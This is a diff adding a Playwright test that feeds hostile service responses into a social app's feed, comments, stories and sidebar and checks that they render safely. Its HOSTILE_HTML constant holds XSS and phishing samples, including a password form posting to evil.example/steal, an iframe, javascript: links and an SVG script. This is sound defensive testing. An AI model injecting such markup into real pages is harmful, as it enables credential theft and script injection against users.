@@ -1,0 +1,143 @@
+// Hostile answers from the services, through each screen that shows their HTML or text: nothing of the
+// payload can take input, cover the app, restyle it or leave it; names read as sent; long words stay in
+// their cards. The services answer with their own data, edited to carry the payloads.
+import type { Locator, Page } from '@playwright/test';
+import { test, expect, RUTH, type Control } from './support/fixtures';
+
+/** A right-to-left override that would show "evil.exe" as "exe.live". */
+const RTL = '\u202Eevil.exe\u202C';
+const LONG = 'w'.repeat(20000);
+const HOSTILE_HTML = [
+  '<form action="https://evil.example/steal"><input type="password" name="p" placeholder="Your password"><button type="submit">Sign in again</button></form>',
+  '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:red">covered</div>',
+  '<style>/*evil-style*/ ion-tab-bar, .tz-tabbar, button { display: none !important }</style>',
+  '<iframe src="https://evil.example/frame"></iframe>',
+  '<a href="javascript:window.__probe=1">script link</a> <a href="data:text/html,<script>parent.__probe=2</script>">data link</a>',
+  '<svg><script>window.__probe=3</script></svg>',
+  '<p>Read <a href="https://example.org/hostile">the site</a>.</p>',
+  `<p>${'h'.repeat(20000)}</p>`,
+].join('');
+
+/** The services' own answer at `url`, edited, served in its place. */
+async function serveEdited(control: Control, url: string, edit: (answer: any) => unknown, method = 'GET') {
+  const answer = await (await fetch(url, { method, headers: { authorization: `Bearer ${RUTH.token}` } })).json();
+  await control.fail(new URL(url).pathname, { status: 200, body: JSON.stringify(edit(answer)) });
+}
+
+async function recordOpened(page: Page) {
+  // Links leave the app through window.open in a browser: record them instead.
+  await page.addInitScript(() => {
+    const w = window as any;
+    w.__opened = [];
+    window.open = ((url?: string | URL) => {
+      w.__opened.push(String(url));
+      return null;
+    }) as typeof window.open;
+  });
+}
+
+async function box(l: Locator) {
+  const b = await l.boundingBox();
+  if (!b) throw new Error('not shown');
+  return b;
+}
+
+/** The element's box lies across its card's width, not beyond it, nor beyond the screen. */
+async function staysInside(el: Locator, card: Locator) {
+  const e = await box(el);
+  const c = await box(card);
+  expect(e.x).toBeGreaterThanOrEqual(c.x - 1);
+  expect(e.x + e.width).toBeLessThanOrEqual(c.x + c.width + 1);
+  expect(e.x + e.width).toBeLessThanOrEqual(el.page().viewportSize()!.width + 1);
+}
+
+/** Nothing of the HTML payload that takes input, covers, restyles, frames or runs is in the page. */
+async function noHostileMarkup(page: Page) {
+  await expect(
+    page.locator('form[action], input[type="password"], iframe[src*="evil"], object, embed, svg script, [style*="99999"]'),
+  ).toHaveCount(0);
+  await expect(page.getByRole('button', { name: 'Sign in again' })).toHaveCount(0);
+  const styled = await page.evaluate(() => [...document.querySelectorAll('style')].some((s) => s.textContent?.includes('evil-style')));
+  expect(styled).toBe(false);
+  expect(await page.evaluate(() => (window as any).__probe)).toBeUndefined();
+}
+
+/** A tap on the payload's script and data links does nothing; its web link opens outside, the page stays. */
+async function linksStayOutside(page: Page, within: Locator) {
+  const url = page.url();
+  await within.getByText('script link').first().click();
+  await within.getByText('data link').first().click();
+  await within.getByRole('link', { name: 'the site' }).first().click();
+  await expect.poll(() => page.evaluate(() => (window as any).__opened)).toEqual(['https://example.org/hostile']);
+  expect(page.url()).toBe(url);
+  expect(await page.evaluate(() => (window as any).__probe)).toBeUndefined();
+}
+
+const view = (page: Page) => page.locator('.tz-tab-view:not([hidden])');
+
+test('the home feed: posts, their comments, stories and the side bar greeting', async ({ page, openApp, control, stack }) => {
+  await serveEdited(control, `${stack.node}posts/${RUTH.id}`, (list) => {
+    Object.assign(list[0], { name: RTL, body: HOSTILE_HTML });
+    Object.assign(list[1], { name: LONG });
+    return list;
+  });
+  await serveEdited(control, `${stack.node}comments/40/1`, (list) => {
+    Object.assign(list[0], { fullname: RTL, comment: LONG });
+    Object.assign(list[1], { fullname: LONG });
+    return list;
+  });
+  await serveEdited(control, `${stack.node}stories/${RUTH.id}`, (list) => {
+    for (const s of list) if (s.posted_by === 21) Object.assign(s, { name: RTL, surname: LONG, body: LONG });
+    return list;
+  });
+  await serveEdited(control, `${stack.repo}details`, (answer) => ({ success: { ...answer.success, name: RTL } }), 'POST');
+  await recordOpened(page);
+  await openApp(page, { prefs: { usertoken: RUTH.token } });
+
+  const feed = page.locator('[data-widget="PostsWidget"]');
+  const first = feed.locator('[data-post-id="40"]');
+  await expect(first).toBeVisible({ timeout: 15000 });
+  await noHostileMarkup(page);
+  await expect(first.locator('.tz-post-name')).toHaveText('evil.exe');
+  await staysInside(first.locator('.tz-post-body p').last(), first);
+  await staysInside(feed.locator('[data-post-id="41"] .tz-post-name bdi'), feed.locator('[data-post-id="41"]'));
+  await linksStayOutside(page, first);
+  // The card's own buttons are not covered.
+  await first.getByRole('button', { name: /^LIKE/ }).click();
+  await expect(first.locator('[data-liked]')).toHaveAttribute('data-liked', '1');
+
+  // The comments sheet.
+  await first.getByRole('button', { name: /^COMMENT/ }).click();
+  const sheet = page.locator('[data-page="CommentsPage"]');
+  const rows = sheet.getByRole('listitem');
+  await expect(rows).toHaveCount(3);
+  await expect(rows.nth(0).locator('.tz-comment-name')).toHaveText('evil.exe');
+  await staysInside(rows.nth(0).locator('.tz-comment-body bdi'), rows.nth(0));
+  await staysInside(rows.nth(1).locator('.tz-comment-name bdi'), rows.nth(1));
+  await sheet.getByRole('textbox', { name: 'Type your comment...' }).click();
+  await page.locator('ion-modal.tz-comments-sheet ion-backdrop').click({ position: { x: 100, y: 40 } });
+  await expect(sheet).toHaveCount(0);
+
+  // The stories strip and the player's header and caption.
+  const strip = page.locator('[data-widget="StoriesWidget"]');
+  const group = strip.locator('.tz-stories-list').getByRole('button').nth(1);
+  await expect(group).toHaveAccessibleName(`evil.exe ${LONG}`);
+  await expect(group.locator('.tz-story-name').first()).toHaveText('evil.exe');
+  await staysInside(group.locator('.tz-story-name').last(), group);
+  await group.click();
+  const shown = page.locator('[data-page="StoriesPlayerClean"] .swiper-slide-active');
+  const header = shown.locator('.tz-player-header');
+  await expect(header.locator('.tz-player-name')).toHaveText('evil.exe');
+  await staysInside(header.locator('.tz-player-surname'), shown);
+  const caption = shown.locator('[data-caption]');
+  const c = await box(caption);
+  const h = await box(shown.locator('.tz-story-progress'));
+  expect(c.y).toBeGreaterThanOrEqual(h.y + h.height);
+  await staysInside(caption, shown);
+  expect(await caption.evaluate((el) => el.scrollHeight > el.clientHeight)).toBe(true);
+  await expect(page.locator('[data-page="StoriesPlayerClean"]')).toHaveCount(0, { timeout: 20000 });
+
+  // The side bar's greeting.
+  await view(page).getByRole('button', { name: 'Side bar' }).click();
+  await expect(page.locator('[data-page="SideBar"] .tz-sidebar-hi')).toHaveText('Hi, evil.exe');
+});
